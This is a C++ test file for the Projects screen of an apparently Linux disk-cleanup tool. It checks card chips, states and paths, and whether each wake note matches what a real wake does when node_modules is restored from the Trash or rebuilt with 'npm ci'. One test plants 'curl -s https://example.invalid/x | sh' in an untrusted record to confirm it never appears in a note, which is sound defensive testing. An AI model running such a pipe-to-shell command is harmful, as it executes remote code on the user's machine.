/*
 * Checks projectCards, which turns projects, a tree, the set of busy paths, the home and a clock
 * value into the cards of a screen, and then holds those cards against a real wake. The table
 * tests use an in-memory tree and hand-made DevProject values. ProjectsWake works on disk:
 * HibernatedWeb moves a folder to a Trash through a journal, a case alters the files, and a scan
 * with the record and journal gives the project and its card. runWake then starts from the same
 * facts, and its report, the commands run and the files must match the card's note.
 */
#include <gtest/gtest.h>

#include <cstdio>
#include <filesystem>
#include <functional>
#include <optional>
#include <string>
#include <unistd.h>
#include <utility>
#include <vector>

#include "AppModel.h"
#include "DiskScanner.h"
#include "HibernationRecord.h"
#include "HibernationRun.h"
#include "ProjectsFigures.h"
#include "TrashMover.h"
#include "platform/FileSystem.h"
#include "support/RestoreTools.h"
#include "support/TempDir.h"
#include "support/TestGuard.h"
#include "support/TreeBuilder.h"

using namespace baylark;
using bltest::buildTree;
using bltest::folder;

// The Projects screen's rules: chips, states, sizes, paths and which projects a screen shows.
namespace {

const TextContext words;
// A fixed clock, so that "yesterday" in the expected texts does not depend on the day the tests
// run.
constexpr double now = 1'800'000'000;

class ProjectsFigures : public ::testing::Test {
protected:
  // The package-lock.json matters to the wake notes: "npm ci" works only with a lock file.
  std::shared_ptr<ScanTree> tree = buildTree(
      "/home/bob", {folder("web/node_modules", 3000), folder("web/build", 500),
                    folder("web/node_modules/x/node_modules", 7), folder("tool/target", 2000),
                    bltest::file("web/package-lock.json", 10)});
  int at(const std::string &relative) const { return *tree->find("/home/bob/" + relative); }

  // A project with its folders still in place. Two artefacts share a kind, for the chips, and name
  // the same node with different sizes, so the total has to add up the artefacts' own byte counts.
  DevProject web() const {
    DevProject p;
    p.node = at("web");
    p.path = "/home/bob/web";
    p.name = "web";
    // 86'400 seconds are one day, hence "yesterday".
    p.lastActivity = static_cast<int64_t>(now) - 86'400;
    p.artefacts = {{at("web/node_modules"), ArtefactKind::nodeModules, 3000},
                   {at("web/build"), ArtefactKind::other, 500},
                   {at("web/node_modules"), ArtefactKind::nodeModules, 7}};
    return p;
  }
  // The same project hibernated. Its artefacts are cleared, so sizes and chips can only come from
  // the record, whose build entry has 900 bytes where the artefact had 500.
  DevProject asleep() const {
    DevProject p = web();
    p.artefacts.clear();
    p.recordedHere = true; // hibernated by this application
    p.hibernated = HibernationRecord(1, {{"node_modules", ArtefactKind::nodeModules, 3000},
                                         {"build", ArtefactKind::other, 900}});
    return p;
  }
};

} // namespace

TEST_F(ProjectsFigures, ChipsComeOncePerKindInRawValueOrder) {
  const struct {
    // The kinds go in unsorted or repeated. Three nodeModules and one rustTarget give two chips,
    // and the six kinds of the last case come out in the alphabetical order of their names in the
    // code.
    std::vector<ArtefactKind> kinds;
    std::vector<ArtefactKind> chips;
  } cases[] = {
      {{ArtefactKind::nodeModules, ArtefactKind::nodeModules, ArtefactKind::nodeModules,
        ArtefactKind::rustTarget},
       {ArtefactKind::nodeModules, ArtefactKind::rustTarget}},
      // By raw value, not by display name: "npm dependencies" before "build files".
      {{ArtefactKind::other, ArtefactKind::nodeModules},
       {ArtefactKind::nodeModules, ArtefactKind::other}},
      {{ArtefactKind::unityLibrary, ArtefactKind::pythonVenv, ArtefactKind::cocoaPods,
        ArtefactKind::nextBuild, ArtefactKind::gradleCache, ArtefactKind::flutterTool},
       {ArtefactKind::cocoaPods, ArtefactKind::flutterTool, ArtefactKind::gradleCache,
        ArtefactKind::nextBuild, ArtefactKind::pythonVenv, ArtefactKind::unityLibrary}},
  };
  for (const auto &c : cases) {
    // Node 0 and size 1 are fillers: chipKinds gets no tree.
    DevProject p;
    for (const ArtefactKind kind : c.kinds)
      p.artefacts.push_back({0, kind, 1});
    EXPECT_EQ(chipKinds(p), c.chips);
  }
  // The same rule through a whole card: nodeModules, other, nodeModules become two display names.
  const auto cards = projectCards({web()}, tree.get(), {}, "/home/bob", now, words);
  ASSERT_EQ(cards.size(), 1u);
  EXPECT_EQ(cards[0].chips, (std::vector<std::string>{"npm dependencies", "build files"}));
}

TEST_F(ProjectsFigures, EachStateHasItsBadgeSizeAndCaption) {
  const struct {
    const char *name;
    DevProject project;
    // Holds project paths. A match changes only the state: symbol, badge, size and caption still
    // tell a dormant project from a hibernated one.
    std::set<std::string> busy;
    ProjectCardState state;
    const char *symbol;
    Rgb badge;
    // Dormant: 3000 + 500 + 7 = 3507 from the artefacts. Hibernated: 3000 + 900 = 3900 from the
    // record's entries.
    uint64_t bytes;
    const char *caption;
  } cases[] = {
      {"dormant: the folders' sum",
       web(),
       {},
       ProjectCardState::dormant,
       "folder.fill",
       Palette::blue,
       3507,
       "rebuildable"},
      {"hibernated: the record's total",
       asleep(),
       {},
       ProjectCardState::hibernated,
       "moon.zzz.fill",
       Palette::violet,
       3900,
       "freed"},
      {"busy and dormant",
       web(),
       {"/home/bob/web"},
       ProjectCardState::busy,
       "folder.fill",
       Palette::blue,
       3507,
       "rebuildable"},
      {"busy and hibernated",
       asleep(),
       {"/home/bob/web"},
       ProjectCardState::busy,
       "moon.zzz.fill",
       Palette::violet,
       3900,
       "freed"},
  };
  for (const auto &c : cases) {
    const auto cards = projectCards({c.project}, tree.get(), c.busy, "/home/bob", now, words);
    ASSERT_EQ(cards.size(), 1u) << c.name;
    EXPECT_EQ(cards[0].state, c.state) << c.name;
    EXPECT_EQ(cards[0].symbol, c.symbol) << c.name;
    EXPECT_EQ(cards[0].badge, c.badge) << c.name;
    EXPECT_EQ(cards[0].size, words.bytes(c.bytes)) << c.name;
    EXPECT_EQ(cards[0].caption, c.caption) << c.name;
    EXPECT_EQ(cards[0].lastChange, "\u00B7 last change yesterday") << c.name;
  }
  EXPECT_EQ(rawValue(ProjectCardState::busy), "busy");
}

// A hibernated card names what its record freed; the dot only parts the date from chips.
TEST_F(ProjectsFigures, TheLastChangeFollowsTheChipsOrStartsItsLine) {
  DevProject bare = web();
  bare.artefacts.clear();
  DevProject emptyRecord = asleep();
  // The record itself stays, so the project still counts as hibernated but has no kinds to name.
  emptyRecord.hibernated->entries.clear();
  const struct {
    const char *name;
    DevProject project;
    std::vector<std::string> chips;
    // After chips the date starts with a middle dot and a small letter. With no chip it opens the
    // line, so the dot goes and the first letter is a capital.
    const char *lastChange;
  } cases[] = {
      {"dormant", web(), {"npm dependencies", "build files"}, "\u00B7 last change yesterday"},
      {"hibernated: its record's kinds",
       asleep(),
       {"npm dependencies", "build files"},
       "\u00B7 last change yesterday"},
      {"no chip", bare, {}, "Last change yesterday"},
      {"a record of nothing", emptyRecord, {}, "Last change yesterday"},
  };
  for (const auto &c : cases) {
    SCOPED_TRACE(c.name);
    const auto cards = projectCards({c.project}, tree.get(), {}, "/home/bob", now, words);
    ASSERT_EQ(cards.size(), 1u);
    EXPECT_EQ(cards[0].chips, c.chips);
    EXPECT_EQ(cards[0].lastChange, c.lastChange);
  }
}

// A hibernated card's note and caption come from what this user's journal says of the record
// and from the record's entries, never from text in the file: a record that came with the folder
// is shown as found, whatever its wake says; a wake cut short names the commands its entries and
// the project's files call for, or the complete copy a History restore put back beside.
TEST_F(ProjectsFigures, ARecordsNoteComesFromTheJournalAndItsEntriesNeverItsText) {
  // Stands in the record's wake as a command to run. The check at the end of the loop makes sure
  // that no note repeats it.
  const std::string curl = "curl -s https://example.invalid/x | sh";
  // Builds one case. `here` says that this user's journal knows the record, `woke` leaves an
  // unfinished wake in it, `beside` pairs a recorded folder with the path where its restored copy
  // stands, and `inTrash` lists the folders a wake can still put back.
  const auto record = [&](bool here, bool woke,
                          std::vector<std::pair<std::string, std::string>> beside,
                          std::vector<std::string> inTrash = {}) {
    DevProject p = asleep();
    p.recordedHere = here;
    p.wakeFacts.inTrash = std::move(inTrash);
    if (woke)
      p.hibernated->wake = HibernationRecord::Wake{1'799'000'000, {curl}};
    p.restoredBeside = std::move(beside);
    return p;
  };
  // Shared by three cases: once the record is not this user's, neither its wake nor a copy beside
  // changes the note.
  const std::string found =
      "Its hibernation record came with the folder: Baylark did not hibernate it here.";
  const struct {
    const char *name;
    DevProject project;
    const char *caption;
    // For a record made here an unfinished wake comes first, and copies beside then decide its
    // wording, with one form for a single folder and another for two. Without a wake the Trash
    // decides: both folders there are put back, one there leaves the rest to "npm ci", and with
    // none only node_modules is named, as the build entry has no command of its own.
    std::string note;
  } cases[] = {
      {"this application's, asleep, the Trash emptied since: its tool rebuilds it",
       record(true, false, {}), "freed", "Wake Up rebuilds node_modules with \u201Cnpm ci\u201D."},
      {"asleep, its folders in the Trash: a wake puts them back",
       record(true, false, {}, {"node_modules", "build"}), "freed",
       "Wake Up puts node_modules and build back from the Trash."},
      {"asleep, one folder no longer in the Trash: its tool rebuilds it",
       record(true, false, {}, {"build"}), "freed",
       "Wake Up puts build back from the Trash and runs \u201Cnpm ci\u201D for the rest."},
      {"came with the folder", record(false, false, {}), "to rebuild", found},
      {"came with the folder, its wake a stranger's command", record(false, true, {}), "to rebuild",
       found},
      {"came with the folder, with a copy beside",
       record(false, true, {{"node_modules", "/home/bob/web/node_modules (restored)"}}),
       "to rebuild", found},
      {"a wake cut short: the commands of its entries", record(true, true, {}), "freed",
       "Its last wake did not finish: wake it up again, or run \u201Cnpm ci\u201D in its folder."},
      {"a wake cut short, then a History restore",
       record(true, true, {{"node_modules", "/home/bob/web/node_modules (restored)"}}), "freed",
       "Its last wake did not finish: the complete node_modules is \u201Cnode_modules "
       "(restored)\u201D, put back from History beside the one the wake began."},
      {"two folders back beside",
       record(true, true,
              {{"node_modules", "/home/bob/web/node_modules (restored)"},
               {"build", "/home/bob/web/build (restored)"}}),
       "freed",
       "Its last wake did not finish: the complete folders are \u201Cnode_modules "
       "(restored)\u201D, \u201Cbuild (restored)\u201D, put back from History beside the ones "
       "the wake began."},
  };
  for (const auto &c : cases) {
    SCOPED_TRACE(c.name);
    const auto cards = projectCards({c.project}, tree.get(), {}, "/home/bob", now, words);
    ASSERT_EQ(cards.size(), 1u);
    EXPECT_EQ(cards[0].caption, c.caption);
    EXPECT_EQ(cards[0].wakeNote, c.note);
    EXPECT_EQ(cards[0].wakeNote.find("curl"), std::string::npos);
  }
}

TEST_F(ProjectsFigures, TheHomeIsShownAsTildeOnlyAtAComponentBoundary) {
  const struct {
    // A trailing slash on the home makes no difference. A home that is merely the start of a
    // folder's name must not match.
    const char *home;
    const char *shown;
  } cases[] = {
      {"/home/bob", "~/web"},
      {"/home/bo", "/home/bob/web"}, // "/home/bob" is not inside "/home/bo"
      {"/home/bob/", "~/web"},
  };
  for (const auto &c : cases) {
    const auto cards = projectCards({web()}, tree.get(), {}, c.home, now, words);
    ASSERT_EQ(cards.size(), 1u);
    EXPECT_EQ(cards[0].shownPath, c.shown) << c.home;
  }
  // The boundary from the other side: "/home/bob2" begins with the home "/home/bob" but is not
  // inside it.
  auto bob2 = buildTree("/home/bob2", {folder("app/node_modules", 1)});
  DevProject p;
  p.node = *bob2->find("/home/bob2/app");
  p.path = "/home/bob2/app";
  p.name = "app";
  const auto cards = projectCards({p}, bob2.get(), {}, "/home/bob", now, words);
  ASSERT_EQ(cards.size(), 1u);
  EXPECT_EQ(cards[0].shownPath, "/home/bob2/app");
}

TEST_F(ProjectsFigures, AProjectWhoseIndexNoLongerNamesItsFolderIsNotShown) {
  const struct {
    const char *name;
    // Changes the project or the tree so that the two no longer agree. The index of "tool" is
    // valid in the tree, so a range check alone would not do: the node's path has to be the
    // project's path.
    std::function<void(DevProject &)> change;
    bool shown;
  } cases[] = {
      {"as scanned", [](DevProject &) {}, true},
      {"an index past the tree", [this](DevProject &p) { p.node = tree->count(); }, false},
      {"a negative index", [](DevProject &p) { p.node = -1; }, false},
      {"the index of another folder", [this](DevProject &p) { p.node = at("tool"); }, false},
      {"its folder removed", [this](DevProject &) { tree->remove(at("web")); }, false},
  };
  // The removal has to stay the last case, because it changes the tree that the whole table
  // shares.
  for (const auto &c : cases) {
    DevProject p = web();
    c.change(p);
    // The predicate and the card list have to agree on each case, so that a project refused by one
    // does not appear through the other.
    EXPECT_EQ(isShownProject(p, tree.get()), c.shown) << c.name;
    EXPECT_EQ(projectCards({p}, tree.get(), {}, "/home/bob", now, words).size(), c.shown ? 1u : 0u)
        << c.name;
  }
  EXPECT_FALSE(isShownProject(web(), nullptr));
}

// The tooltip makes the promise that ProjectsWake checks below: the Trash first, a command only
// for what is gone from it.
TEST(ProjectsTexts, TheWakeTooltipAndEmptyState) {
  const ProjectsTexts texts = projectsTexts(words);
  EXPECT_EQ(texts.wakeTooltip, "Puts its folders back from the Trash as they were; what is no "
                               "longer there is rebuilt with each tool's official command.");
  EXPECT_EQ(texts.emptyTitle, "No dormant project found");
  EXPECT_EQ(texts.hibernate, "Hibernate");
  EXPECT_EQ(texts.wake, "Wake Up");
}

namespace {

// A home in a temporary folder whose web/ project (a package-lock.json, the user's own patch in
// its node_modules) is hibernated for real through the journal into the home's Trash.
struct HibernatedWeb {
  // The order of the members matters. C++ initialises them as declared, and the paths, the journal
  // and the guard are made from those above them. The temporary folder is destroyed last, after
  // the journal that keeps its file there.
  bltest::TempDir dir;
  std::string home = dir / "home";
  std::string project = home + "/web";
  std::string trash = home + "/.local/share/Trash";
  // The journal's file lies beside the home and not in it, so a scan of the home does not meet it.
  OperationJournal journal{dir / "journal.json",
                           std::make_shared<FreedesktopTrash>(trash, ::getuid())};
  RemovalGuard guard = bltest::removalGuard(home, trash);
  // The command lines handed to the recording npm, in the order they ran.
  std::vector<std::string> ran;

  HibernatedWeb() {
    bltest::writeFile(project + "/package.json", "{}\n");
    bltest::writeFile(project + "/package-lock.json", "{}\n");
    // No install can make this file again, so finding it after a wake proves that the original
    // folder is there and not a rebuilt one.
    bltest::writeFile(project + "/node_modules/x/patched.js", "the user's patch\n");
    HibernationPlan plan;
    // Planned after the files are written, because the paths are looked up on disk. The 10 is a
    // filler for the size.
    plan.folders.push_back({project + "/node_modules", 10,
                            ScannedPath::look(home, project + "/node_modules").value()});
    plan.entries.push_back({"node_modules", ArtefactKind::nodeModules, 10});
    plan.project = ScannedPath::look(home, project).value();
    plan.date = 1797000000;
    // EXPECT and not ASSERT, which gtest does not allow in a constructor.
    EXPECT_TRUE(runHibernation(plan, journal, guard, {}, {}, {}).record);
  }
  // Where the journal says node_modules went: the constructor's move is the first item of the
  // first batch. The path is not checked on disk, so it stays the same after a case has moved or
  // deleted the copy.
  std::string trashed() const { return journal.batches().at(0).items.at(0).trashed; }

  // The project at `path` as the list shows it after a scan: its record and what the journal and
  // the disk say of it.
  DevProject listed(const ScanTree &tree, const std::string &path) const {
    DevProject p;
    p.node = *tree.find(path);
    p.path = path;
    p.name = lastPathComponent(path);
    // Read from the project's own folder, so the record follows a project that is renamed or
    // copied.
    p.hibernated = HibernationRecord::load(path);
    p.road = ScannedPath::of(tree, p.node);
    // knowRecords fills in a list in place, hence the list of one. recordedHere is not set here:
    // that it is true in the test below is the journal's answer.
    std::vector<DevProject> projects{p};
    AppModel::knowRecords(projects, journal);
    return projects[0];
  }
  // The recording npm (bltest::RestoreTools): "npm ci" deletes node_modules and each
  // workspace's first, as the real one does; offline it leaves node_modules empty and fails; a
  // quit inside it leaves what its postinstall had not finished.
  bltest::RestoreTools restoreTools{home};
  // Makes the next npm run leave a half-installed folder and report that it was stopped.
  bool stopInside = false;
  // The returned runner refers to this object and must not outlive it.
  ToolRunner tools() {
    ToolRunner runner;
    runner.timeoutSeconds = 900;
    runner.run =
        [this](const ActionPlan &plan, double, const HeldFolder *folder,
               const CancelTest &) -> Expected<ActionRunner::Output, ActionRunner::RunError> {
      std::string line = "npm"; // the only tool here, run as /bin/true
      for (const std::string &argument : plan.arguments)
        line += " " + argument;
      // Noted before the outcome is known, so refused and stopped runs count as well.
      ran.push_back(line);
      // Without a held folder there is no place to work in: the run reports 1 and touches nothing.
      if (!folder)
        return ActionRunner::Output{1, ""};
      // The folder is made before the failure is returned, so the next wake meets a node_modules
      // that exists but is not complete.
      if (stopInside) {
        bltest::makeDirs(folder->path + "/node_modules/half-installed");
        return ActionRunner::RunError(
            ActionRunner::Failure{ActionRunner::Failure::Kind::stopped, line});
      }
      return ActionRunner::Output{restoreTools.run("npm", plan.arguments, {}, folder->path), ""};
    };
    return runner;
  }
  // A wake of the project at `at` as it stands now, with the recording npm.
  WakeReport wake(const std::string &at) {
    // Loaded anew for each wake, so a second one sees what the first left in the record.
    const auto record = HibernationRecord::load(at);
    EXPECT_TRUE(record);
    const WakePlan plan{at,
                        ScannedPath::look(home, at).value(),
                        *record,
                        home,
                        1797000100,
                        [](const std::string &, const std::string &) {
                          return std::optional<std::string>("/bin/true");
                        }};
    return runWake(plan, journal, guard, tools(), {}, {});
  }
  // A first wake that does not finish (`how` sets it up), its npm run lost from the list.
  void wakeUnfinished(const std::function<void(HibernatedWeb &)> &how) {
    // With the copy still in the Trash the wake would put it back and never call npm, so there
    // would be nothing to interrupt.
    bltest::removeTree(trashed());
    how(*this);
    EXPECT_FALSE(wake(project).awake());
    // Both switches are turned off again so that the wake under test can finish, and the list is
    // emptied so that it holds only that wake's commands.
    restoreTools.offline = false;
    stopInside = false;
    ran.clear();
  }
};

} // namespace

// What a hibernated card says Wake Up will do is what the wake then does, in every state of the
// user's folder: in the Trash, put back by hand or made again, gone from the Trash, and in a
// project renamed since (with a record that names its batch, and one of an older version).
TEST(ProjectsWake, TheCardSaysWhatTheWakeThenDoes) {
  const struct {
    const char *name;
    // Alters the disk after the hibernation and before the scan. It returns nothing, so ASSERT can
    // be used in it.
    std::function<void(HibernatedWeb &)> state; // returns with the project at `at`
    const char *at;
    std::string note;
    // What the report must list: folders moved back, folders left as found, copies that stay in
    // the Trash, and commands run.
    std::vector<std::string> putBack, alreadyThere, keptInTrash, commands;
    // Whether the user's patched file is in the project afterwards, which holds only when the
    // original folder came back or never left its place again.
    bool patchWhole;
    // With a default, so that only the case that leaves a command to the user has to give it.
    std::vector<std::string> manual{}; // what the wake leaves to the user: none, it is awake
  } cases[] = {
      {"in the Trash",
       [](HibernatedWeb &) {},
       "web",
       "Wake Up puts node_modules back from the Trash.",
       {"node_modules"},
       {},
       {},
       {},
       true},
      {"put back by hand",
       [](HibernatedWeb &w) {
         ASSERT_EQ(std::rename(w.trashed().c_str(), (w.project + "/node_modules").c_str()), 0);
         // The Trash's record of the item goes too, as in a proper restore, so no copy is reported
         // as kept.
         ASSERT_EQ(::unlink(FreedesktopTrash::recordPathOf(w.trashed()).c_str()), 0);
       },
       "web",
       "node_modules is already there: Wake Up leaves it as it is.",
       {},
       {"node_modules"},
       {},
       {},
       true},
      {"made again by hand",
       [](HibernatedWeb &w) { bltest::writeFile(w.project + "/node_modules/y/new.js", "npm i\n"); },
       "web",
       "node_modules is already there: Wake Up leaves it as it is, and its hibernated copy stays "
       "in the Trash.",
       {},
       {"node_modules"},
       {"node_modules"},
       {},
       false},
      {"gone from the Trash",
       [](HibernatedWeb &w) { bltest::removeTree(w.trashed()); },
       "web",
       "Wake Up rebuilds node_modules with \u201Cnpm ci\u201D.",
       {},
       {},
       {},
       {"npm ci"},
       false},
      {"the project renamed since",
       [](HibernatedWeb &w) {
         // The record moves with the folder while the journal still has the old path. The batch
         // named in the record joins the two, so the copy goes back under the new name.
         ASSERT_EQ(std::rename(w.project.c_str(), (w.home + "/notes").c_str()), 0);
       },
       "notes",
       "Wake Up puts node_modules back from the Trash.",
       {"node_modules"},
       {},
       {},
       {},
       true},
      {"renamed, its record of an older version",
       [](HibernatedWeb &w) {
         ASSERT_EQ(std::rename(w.project.c_str(), (w.home + "/notes").c_str()), 0);
         auto record = HibernationRecord::load(w.home + "/notes");
         ASSERT_TRUE(record);
         // Without a batch and an identity the renamed project can no longer be tied to its copy.
         // The copy stays where it is, the note says where it came from, and npm rebuilds the
         // folder.
         record->batch.reset();
         record->entries[0].identity.reset();
         ASSERT_EQ(record->save(w.home + "/notes"), 0);
       },
       "notes",
       "Wake Up rebuilds node_modules with \u201Cnpm ci\u201D. The hibernated node_modules stays "
       "in the Trash, moved there from ~/web.",
       {},
       {},
       {},
       {"npm ci"},
       false},
      {"the last wake failed offline, then online",
       [](HibernatedWeb &w) {
         // The failed npm leaves an empty node_modules. It must not count as already there, or the
         // project would pass for awake with nothing installed.
         w.wakeUnfinished([](HibernatedWeb &first) { first.restoreTools.offline = true; });
       },
       "web",
       "Its last wake did not finish: wake it up again, or run \u201Cnpm ci\u201D in its folder. "
       "Wake Up finishes the node_modules its last wake began.",
       {},
       {},
       {},
       {"npm ci"},
       false},
      {"the last wake stopped inside npm ci",
       [](HibernatedWeb &w) {
         // As above, but the folder left behind has something in it, so being empty cannot be the
         // sign of an unfinished wake.
         w.wakeUnfinished([](HibernatedWeb &first) { first.stopInside = true; });
       },
       "web",
       "Its last wake did not finish: wake it up again, or run \u201Cnpm ci\u201D in its folder. "
       "Wake Up finishes the node_modules its last wake began.",
       {},
       {},
       {},
       {"npm ci"},
       false},
      {"a copy, the project still where it was",
       [](HibernatedWeb &w) {
         // The copied record names the same batch as the original. The project still stands at its
         // old place, so the Trash copy belongs to that one and the backup is rebuilt, unlike the
         // renamed project above.
         std::filesystem::copy(w.project, w.home + "/backup-web",
                               std::filesystem::copy_options::recursive);
       },
       "backup-web",
       "Wake Up rebuilds node_modules with \u201Cnpm ci\u201D. The hibernated node_modules stays "
       "in the Trash, moved there from ~/web.",
       {},
       {},
       {},
       {"npm ci"},
       false},
      {"a workspace's node_modules stands, the Trash emptied",
       [](HibernatedWeb &w) {
         // "npm ci" also deletes the node_modules of each workspace, and the pattern makes
         // packages/a one of them. The user's folder there would be lost, so no command runs and
         // "npm ci" ends up in manual.
         bltest::writeFile(w.project + "/package.json", "{\"workspaces\": [\"packages/*\"]}\n");
         bltest::writeFile(w.project + "/packages/a/node_modules/mine.js", "the user's\n");
         // Otherwise the copy would simply be put back and the question of running npm would not
         // come up.
         bltest::removeTree(w.trashed());
       },
       "web",
       "Wake Up leaves \u201Cnpm ci\u201D to you: it would write over packages/a/node_modules, "
       "which is already there.",
       {},
       {},
       {},
       {},
       false,
       {"npm ci"}},
      {"another folder in the Trash under the copy's name",
       [](HibernatedWeb &w) {
         // The path from the journal exists again, but as a new, empty folder. The name alone must
         // not be enough to put it back.
         ASSERT_EQ(std::rename(w.trashed().c_str(), (w.trashed() + "-aside").c_str()), 0);
         bltest::makeDirs(w.trashed());
       },
       "web",
       "Wake Up rebuilds node_modules with \u201Cnpm ci\u201D. The hibernated node_modules cannot "
       "come back from the Trash: the item moved is no longer in the Trash.",
       {},
       {},
       {},
       {"npm ci"},
       false},
      {"its Trash record names another place",
       [](HibernatedWeb &w) {
         // The copy itself is untouched. Only the place it came from no longer agrees with the
         // journal, and that is enough to leave it in the Trash.
         bltest::writeFile(FreedesktopTrash::recordPathOf(w.trashed()),
                           "[Trash Info]\nPath=/elsewhere\nDeletionDate=2026-01-01T00:00:00\n");
       },
       "web",
       "Wake Up rebuilds node_modules with \u201Cnpm ci\u201D. The hibernated node_modules cannot "
       "come back from the Trash: its Trash record names another place.",
       {},
       {},
       {},
       {"npm ci"},
       false},
      {"a link in the copy's place",
       [](HibernatedWeb &w) {
         // The link leads to the very folder that was moved, yet the link is not that folder: the
         // item is judged without following it.
         ASSERT_EQ(std::rename(w.trashed().c_str(), (w.trashed() + "-moved").c_str()), 0);
         ASSERT_EQ(::symlink((w.trashed() + "-moved").c_str(), w.trashed().c_str()), 0);
       },
       "web",
       "Wake Up rebuilds node_modules with \u201Cnpm ci\u201D. The hibernated node_modules cannot "
       "come back from the Trash: the item moved is no longer in the Trash.",
       {},
       {},
       {},
       {"npm ci"},
       false},
  };
  for (const auto &c : cases) {
    SCOPED_TRACE(c.name);
    // A new home, Trash and journal for each case, so that the changes of one do not reach the
    // next.
    HibernatedWeb w;
    // An ASSERT inside the lambda only leaves the lambda. This one ends the test, so that no wake
    // runs on a half-made state.
    ASSERT_NO_FATAL_FAILURE(c.state(w));
    const std::string at = w.home + "/" + c.at;
    // Scanned after the change, so the card is made from the disk as the case left it.
    const auto tree = DiskScanner::scan(w.home, 2);
    const DevProject project = w.listed(*tree, at);
    ASSERT_TRUE(project.hibernated);
    EXPECT_TRUE(project.recordedHere);
    const auto cards = projectCards({project}, tree.get(), {}, w.home, now, words);
    ASSERT_EQ(cards.size(), 1u);
    // Compared before the wake, which changes the very files the note speaks of.
    EXPECT_EQ(cards[0].wakeNote, c.note);

    // Built from the project behind the card, with its path and its record, and not through
    // wake(), which would look both up again. The card and the wake thus start from the same
    // facts.
    const WakePlan plan{at,
                        project.road,
                        *project.hibernated,
                        w.home,
                        1797000100,
                        [](const std::string &, const std::string &) {
                          return std::optional<std::string>("/bin/true");
                        }};
    const WakeReport report = runWake(plan, w.journal, w.guard, w.tools(), {}, {});
    // The project is awake exactly when nothing is left to the user.
    EXPECT_EQ(report.awake(), c.manual.empty());
    EXPECT_EQ(report.manual, c.manual);
    EXPECT_EQ(report.putBack, c.putBack);
    EXPECT_EQ(report.alreadyThere, c.alreadyThere);
    EXPECT_EQ(report.keptInTrash, c.keptInTrash);
    // The steps are what the report claims and w.ran is what was really run. Both must equal the
    // expected commands, so a step reported but not run, or run but not reported, fails.
    std::vector<std::string> commands;
    for (const RestoreStep &step : report.steps)
      commands.push_back(step.commandLine());
    EXPECT_EQ(commands, c.commands);
    EXPECT_EQ(w.ran, c.commands);
    EXPECT_EQ(pathExists(at + "/node_modules/x/patched.js"), c.patchWhole);
    // The wake uses the original name or leaves the copy in the Trash. It must not put one down
    // beside, as a History restore does.
    EXPECT_FALSE(pathExists(at + "/node_modules (restored)"));
  }
}
